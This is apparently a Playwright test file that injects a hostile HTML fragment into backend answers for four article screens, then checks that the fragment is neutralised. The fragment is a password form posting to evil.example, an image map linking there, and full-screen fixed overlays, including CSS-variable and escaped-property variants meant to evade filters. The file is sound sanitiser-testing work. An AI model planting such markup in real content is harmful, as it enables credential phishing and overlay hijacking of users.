/*
 * Feeds four article screens backend answers that carry a fragment of forms, an image map and
 * pinned layers, and checks that none of it takes effect. The route handler fetches the real
 * answer, rewrites its markup-bearing strings and passes it on, so the fragment takes the same
 * path as genuine content. It has to be in place before the screen opens, because only later
 * requests are altered. Each test then clicks and presses keys inside the article and compares the
 * address, the requests seen and the computed styles.
 */
import { expect, test, type Page } from '@playwright/test'
import { acceptPrivacy, loginAs, open } from './helpers'

// What one edited article could try: a login form posting elsewhere, an image map linking
// elsewhere, and layers pinned over the whole app, plainly or by other roads.
const HOSTILE =
  '<form action="https://evil.example/form" method="post"><input name="pwd" type="password" placeholder="hostile-pwd">' +
  '<button><span>hostile-submit</span></button></form>' +
  '<form><button type="submit"><span>hostile-reload</span></button></form>' +
  '<img usemap="#hostile" width="120" height="60" alt="hostile-map" style="display:block;background:#eee">' +
  '<map name="hostile"><area shape="rect" coords="0,0,120,60" href="https://evil.example/area"></map>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.5)">hostile-layer</div>' +
  '<div style="--p:fixed;position:var(--p);inset:0">hostile-var</div>' +
  '<div style="posit\\69on:fixed;inset:0">hostile-escaped</div>' +
  '<div class="van-overlay">hostile-overlay</div>' +
  '<div class="van-popup van-popup--center">hostile-popup</div>' +
  '<div class="van-nav-bar--fixed">hostile-bar</div>' +
  '<div popover="manual">hostile-popover</div>'

// Every text of the answer that carries markup (plain or percent-encoded) gets the hostile fragment as well.
function inject(v: unknown): unknown {
  // A `<` counts only when a word character follows, so `<p>` and `%3Cp` match while `a < b` stays
  // as it is. The fragment holds no percent sign, so a later percent-decoding leaves it intact.
  if (typeof v === 'string') return /<\w|%3C\w/i.test(v) ? v + HOSTILE : v
  // Arrays are tested before objects, since `typeof` reports both as 'object'.
  if (Array.isArray(v)) return v.map(inject)
  if (v && typeof v === 'object') return Object.fromEntries(Object.entries(v).map(([k, x]) => [k, inject(x)]))
  return v
}

async function poisonAnswers(page: Page) {
  const evil: string[] = []
  // The listener keeps filling the array after it has been returned, so the test reads it at the
  // end.
  page.on('request', r => {
    if (r.url().includes('evil.example')) evil.push(r.url())
  })
  await page.route('**/prod-api/**', async route => {
    const res = await route.fetch()
    let body: unknown
    // A body that does not parse as JSON is passed on exactly as it was fetched.
    try {
      body = await res.json()
    } catch {
      return route.fulfill({ response: res })
    }
    await route.fulfill({ response: res, json: inject(body) })
  })
  return evil
}

const views: [string, string, boolean][] = [
  ['news article', '/pages/common/richText/newsRichText?categoryKey=user_privacy_policy', false],
  ['product page', '/pages/mine/introduce/introduce-config?productId=1', false],
  ['company profile', '/pages/plaza/jianjie', false],
  ['installation manual', '/pages/mine/installarticle/install-detail?installDocId=1', true],
]

for (const [name, address, signedIn] of views) {
  test(`${name}: injected forms, maps and layers change nothing`, async ({ page }) => {
    const evil = await poisonAnswers(page)
    if (signedIn) await loginAs(page, 'admin', address)
    else {
      await acceptPrivacy(page)
      await open(page, address)
    }
    // Filtering by the injected text proves the fragment arrived; without it the later zero counts
    // could pass on an untouched article.
    const article = page.locator('.rich-text').filter({ hasText: 'hostile-submit' }).first()
    await expect(article).toBeVisible()
    // Taken before the clicks, so a submit or reload that alters the address shows as a
    // difference.
    const before = page.url()

    expect(await article.locator('form, input, button, select, textarea, map, area').count()).toBe(0)
    await article.getByText('hostile-submit').click()
    await article.getByText('hostile-reload').click()
    expect(await article.locator('[usemap]').count()).toBe(0)
    await page.keyboard.press('Enter')
    // Gives a navigation or request set off by the clicks or the Enter key time to show up before
    // the comparisons.
    await page.waitForTimeout(300)
    expect(page.url()).toBe(before)
    expect(evil).toEqual([])

    // the navigation bar stays on top of anything in the article
    const bar = page.locator('.screen__bar').last()
    // The centre of the bar is probed: `elementFromPoint` returns the topmost element there, so a
    // layer covering the bar would be found instead of it.
    const box = (await bar.boundingBox())!
    const onTop = await page.evaluate(
      ([x, y]) => !!document.elementFromPoint(x, y)?.closest('.screen__bar'),
      [box.x + box.width / 2, box.y + box.height / 2],
    )
    expect(onTop).toBe(true)
    // not one element of the article is pinned, whatever the road
    const pinned = await article.evaluate(box =>
      Array.from(box.querySelectorAll('*'))
        .filter(el => ['fixed', 'sticky'].includes(getComputedStyle(el).position))
        .map(el => el.outerHTML.slice(0, 80)),
    )
    expect(pinned).toEqual([])
    expect(await article.locator('[popover], [class*="van-"]').count()).toBe(0)
  })
}
